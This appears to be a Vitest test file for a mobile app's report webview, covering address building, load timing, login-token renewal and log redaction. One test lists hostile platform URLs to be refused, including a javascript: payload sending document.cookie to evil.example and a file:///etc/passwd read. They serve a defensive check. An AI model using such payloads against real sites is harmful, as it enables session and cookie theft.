/*
 * Drives the report view through a fake native shell and checks the address it loads, when it
 * shows, how it gives up, and how a renewed login is taken back. Each test starts from a seeded
 * local store holding a current platform and a login record. openReport reads both, the fake
 * records the calls made on the view, and the tests fire the view's loaded and hide events
 * themselves. The vant toasts are replaced by spies, so messages are checked as calls.
 */
import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest'

const loading = vi.fn()
const closeToast = vi.fn()
const toast = vi.fn()
// The factory wraps the spies in functions, so they are looked up when a toast is called and not
// when the mock is set up, which vitest moves to the top of the module.
vi.mock('vant', () => ({ showLoadingToast: (o: unknown) => loading(o), closeToast: () => closeToast(), showToast: (t: unknown) => toast(t) }))

/**
 * Imported dynamically, after the spies above exist, so the modules below get the mocked vant.
 */
const { createFakeShell } = await import('@/core/bridge/fake')
const { setShellForTest, SHELL_UA_MARKER } = await import('@/core/bridge')
const { StorageUtil } = await import('@/core/util/StorageUtil')
const { REPORT_VIEW_ID, hideReport, openReport, reportAddress } = await import('./reportWebView')
type Query = import('./reportWebView').ReportWebQuery

const PHONE = 'Mozilla/5.0 (Linux; Android 13) AppleWebKit/537.36 Mobile Safari/537.36'
/**
 * userAgent has no setter, so the property is redefined; configurable lets the next call redefine
 * it again.
 */
const setUA = (ua: string) => Object.defineProperty(navigator, 'userAgent', { value: ua, configurable: true })
const BASE = 'http://10.0.0.5:8080'
/**
 * The null ids and the space in the report name are there to check the "null" text and the
 * encoding.
 */
const query: Query = { formId: 2101, rdsId: null, tableType: 1, tablelistType: null, authCodes: 'a:view', reportName: '日里程 报表', themeName: 'theme-red' }
/**
 * The password must not reach the address, and the numeric userId must give way to the text kept
 * under its own key.
 */
const STORED = { accessToken: 'A1', refreshToken: 'R1', userId: 7, password: 'pw-hash', appMenuAuth: { pos: 1 } }

function seed(): void {
  localStorage.setItem('platformKey', '10.0.0.5:8080')
  localStorage.setItem('userId', '7')
  localStorage.setItem('platformInfoList', JSON.stringify([{ Code: '1', Url: BASE, isCheckIn: true }]))
  StorageUtil.set('userDatas', STORED)
}

/**
 * Puts the shell marker into the user agent and installs a fresh fake bridge, so no view from an
 * earlier test is found. The returned controller lists calls and fires view events.
 */
function inShellNow() {
  setUA(`${PHONE} ${SHELL_UA_MARKER}/1.0.3`)
  const fake = createFakeShell({})
  setShellForTest(fake.bridge)
  return fake.controller
}

beforeEach(() => {
  localStorage.clear()
  loading.mockClear()
  closeToast.mockClear()
  toast.mockClear()
  // Must follow the clear, which would wipe the seeded entries.
  seed()
})
afterEach(() => {
  setShellForTest(null)
  setUA(PHONE)
  vi.useRealTimers()
  vi.restoreAllMocks()
})

describe('the report address', () => {
  it('carries the query in its key order, null as text, then the login without its password, then the platform', () => {
    const shell = inShellNow()
    openReport(query)
    const address = String(shell.callsOf('webview.loadURL')[0].args[1])
    const [page, search] = address.split('?')
    expect(page).toBe(`${BASE}/designer/mobile_index.html`)
    // Splitting before decoding works because encoded values can't contain "&" or "=".
    const pairs = search.split('&').map((kv) => kv.split('=').map(decodeURIComponent))
    expect(pairs.map(([k]) => k)).toEqual(['formId', 'rdsId', 'tableType', 'tablelistType', 'authCodes', 'reportName', 'themeName', 'token', 'url'])
    expect(Object.fromEntries(pairs)).toMatchObject({ rdsId: 'null', tablelistType: 'null', reportName: '日里程 报表', url: BASE })
    // userId is the text '7' from the local store, laid over the number 7 of the login record, and
    // the password is gone.
    expect(JSON.parse(Object.fromEntries(pairs).token)).toEqual({ accessToken: 'A1', refreshToken: 'R1', userId: '7', appMenuAuth: { pos: 1 } })
  })

  it('leaves out the token without a login and the url without a platform address', () => {
    const address = reportAddress('', query, null)
    expect(address).not.toContain('token=')
    expect(address).not.toContain('url=')
  })
})

describe('opening a report', () => {
  it('outside the shell only shows and clears the loading toast', () => {
    openReport(query)
    expect(loading).toHaveBeenCalledWith(expect.objectContaining({ message: '加载中...', duration: 0, forbidClick: true }))
    expect(closeToast).toHaveBeenCalledTimes(1)
  })

  it('loads into one hidden view, shown 500 ms after it loaded, the 30 s limit cleared', () => {
    vi.useFakeTimers()
    const shell = inShellNow()
    openReport(query)
    // The second open finds the view by its id and only loads again: one create, one append, two
    // loads. It also replaces the first open's 30 s limit.
    openReport(query)
    expect(shell.callsOf('webviews.create')).toHaveLength(1)
    expect(shell.callsOf('webviews.append')).toHaveLength(1)
    expect(shell.callsOf('webview.loadURL')).toHaveLength(2)
    expect(shell.views[REPORT_VIEW_ID].visible).toBe(false)
    shell.fireViewLoaded(REPORT_VIEW_ID)
    vi.advanceTimersByTime(499)
    expect([shell.views[REPORT_VIEW_ID].visible, closeToast.mock.calls.length]).toEqual([false, 0])
    vi.advanceTimersByTime(1)
    expect(shell.views[REPORT_VIEW_ID].visible).toBe(true)
    expect(closeToast).toHaveBeenCalled()
    // Goes well past 30 s: had "loaded" not cleared the limit, the failure toast would appear
    // here.
    vi.advanceTimersByTime(60_000)
    expect(toast).not.toHaveBeenCalled()
  })

  it('gives up after 30 s without "loaded" with one toast; a late "loaded" still shows the view', () => {
    vi.useFakeTimers()
    const shell = inShellNow()
    openReport(query)
    vi.advanceTimersByTime(29_999)
    expect(toast).not.toHaveBeenCalled()
    vi.advanceTimersByTime(1)
    expect(toast).toHaveBeenCalledWith('打开报表失败')
    expect(closeToast).toHaveBeenCalledTimes(1)
    // The limit has already run out, but the view's "loaded" handler doesn't depend on it, so the
    // view shows 500 ms later with no second toast.
    shell.fireViewLoaded(REPORT_VIEW_ID)
    vi.advanceTimersByTime(500)
    expect(shell.views[REPORT_VIEW_ID].visible).toBe(true)
    expect(toast).toHaveBeenCalledTimes(1)
  })
})

describe('the platform address the view opens', () => {
  it.each(['javascript:alert(document.cookie)', "javascript:location='http://evil.example/?c='+document.cookie", 'data:text/html,<script>1</script>', 'file:///etc/passwd', '//10.0.0.5:8080', ''])('refuses %j with "打开报表失败" and opens nothing', (url) => {
    localStorage.setItem('platformInfoList', JSON.stringify([{ Code: '1', Url: url, isCheckIn: true }]))
    const shell = inShellNow()
    // Each of these addresses reads as an empty platform url, so openReport stops before a view is
    // looked up or created.
    openReport(query)
    expect([shell.callsOf('webviews.create').length, shell.callsOf('webview.loadURL').length]).toEqual([0, 0])
    expect(toast).toHaveBeenCalledWith('打开报表失败')
    expect(closeToast).toHaveBeenCalledTimes(1)
  })
})

describe('taking the login back on every hide', () => {
  // expires has to be a finite number; the cases below spoil one field or the shape at a time.
  const good = { accessToken: 'A2', refreshToken: 'R2', expires: 1_900_000_000_000 }
  it.each([
    ['a record', JSON.stringify(good), true],
    ['a record in a JSON text', JSON.stringify(JSON.stringify(good)), true],
    ['no access token', JSON.stringify({ ...good, accessToken: '' }), false],
    ['a numeric refresh token', JSON.stringify({ ...good, refreshToken: 5 }), false],
    ['expires as text', JSON.stringify({ ...good, expires: '1900000000000' }), false],
    ['a list', JSON.stringify([good]), false],
    ['broken JSON', '{"accessToken":"SECRET', false],
  ])('%s: adopted %s, the entry gone', (_name, text, adopted) => {
    vi.spyOn(console, 'warn').mockImplementation(() => {})
    const shell = inShellNow()
    openReport(query)
    localStorage.setItem('authorized-token', text)
    // the report page hides its own view
    shell.fireViewHide(REPORT_VIEW_ID)
    // The entry is removed before its text is parsed, so even broken JSON doesn't stay behind.
    expect(localStorage.getItem('authorized-token')).toBeNull()
    if (adopted) {
      // Fields the page does not send, such as userId and appMenuAuth, survive the merge, and
      // tokenExpireTime copies expires.
      expect(StorageUtil.get('userDatas')).toEqual({ ...STORED, ...good, tokenExpireTime: good.expires })
      expect(StorageUtil.get('refreshToken')).toBe('R2')
    } else {
      expect(StorageUtil.get('userDatas')).toEqual(STORED)
      expect(StorageUtil.get('refreshToken')).toBeNull()
    }
  })

  it('an absent or empty entry changes nothing; hideReport hides and takes back too', () => {
    const shell = inShellNow()
    openReport(query)
    hideReport()
    localStorage.setItem('authorized-token', '')
    shell.fireViewHide(REPORT_VIEW_ID)
    expect(StorageUtil.get('userDatas')).toEqual(STORED)
    localStorage.setItem('authorized-token', JSON.stringify(good))
    hideReport()
    // Creating the view already hides it once, so more than one call is needed to show that
    // hideReport hid it too.
    expect(shell.callsOf('webview.hide').length).toBeGreaterThan(1)
    expect(StorageUtil.get('userDatas')).toMatchObject({ accessToken: 'A2' })
  })

  it('does nothing outside the shell or before a report was opened', () => {
    localStorage.setItem('authorized-token', JSON.stringify(good))
    // Outside the shell this returns at once. The second call, inside it, finds no view under the
    // id, so no hide event comes and the waiting entry is not adopted.
    hideReport()
    const shell = inShellNow()
    hideReport()
    expect(shell.callsOf('webview.hide')).toHaveLength(0)
    expect(StorageUtil.get('userDatas')).toEqual(STORED)
  })
})

describe('diagnostics', () => {
  it('never carry a token text or the address, on any failure path', () => {
    const lines: string[] = []
    // Collects the output of four console methods as plain text, so every argument is searched,
    // not just the first.
    for (const fn of ['warn', 'error', 'log', 'info'] as const) vi.spyOn(console, fn).mockImplementation((...a: unknown[]) => void lines.push(a.map(String).join(' ')))
    // a view that fails to load the address, then to be created, then to hide
    const shell = inShellNow()
    openReport(query)
    const view = (shell as unknown as { views: Record<string, unknown> }).views[REPORT_VIEW_ID]
    expect(view).toBeTruthy()
    localStorage.setItem('authorized-token', '{"accessToken":"SECRET-A","refreshToken":')
    // The parse error may quote the text it read, so the log may carry just the error's name.
    shell.fireViewHide(REPORT_VIEW_ID)
    // These errors carry the address and a token in their messages. getById throws for both
    // openReport and hideReport, and each must catch it and log its kind alone.
    setShellForTest({ ...createFakeShell({}).bridge, webviews: { getById: () => { throw new Error(`boom ${BASE} A1`) }, create: () => { throw new Error('x A1') }, append: () => {}, createOverlay: () => { throw new Error('x') } } } as never)
    openReport(query)
    hideReport()
    expect(lines.length).toBeGreaterThan(0)
    for (const line of lines) {
      expect(line).not.toMatch(/SECRET|A1|R1|pw-hash|10\.0\.0\.5|designer/)
    }
    // Shows that the token and hide failures really were logged, so the search above had those
    // lines to look at.
    expect(lines.some((l) => l.startsWith('处理token失败:'))).toBe(true)
    expect(lines.some((l) => l.startsWith('隐藏webview失败:'))).toBe(true)
  })
})
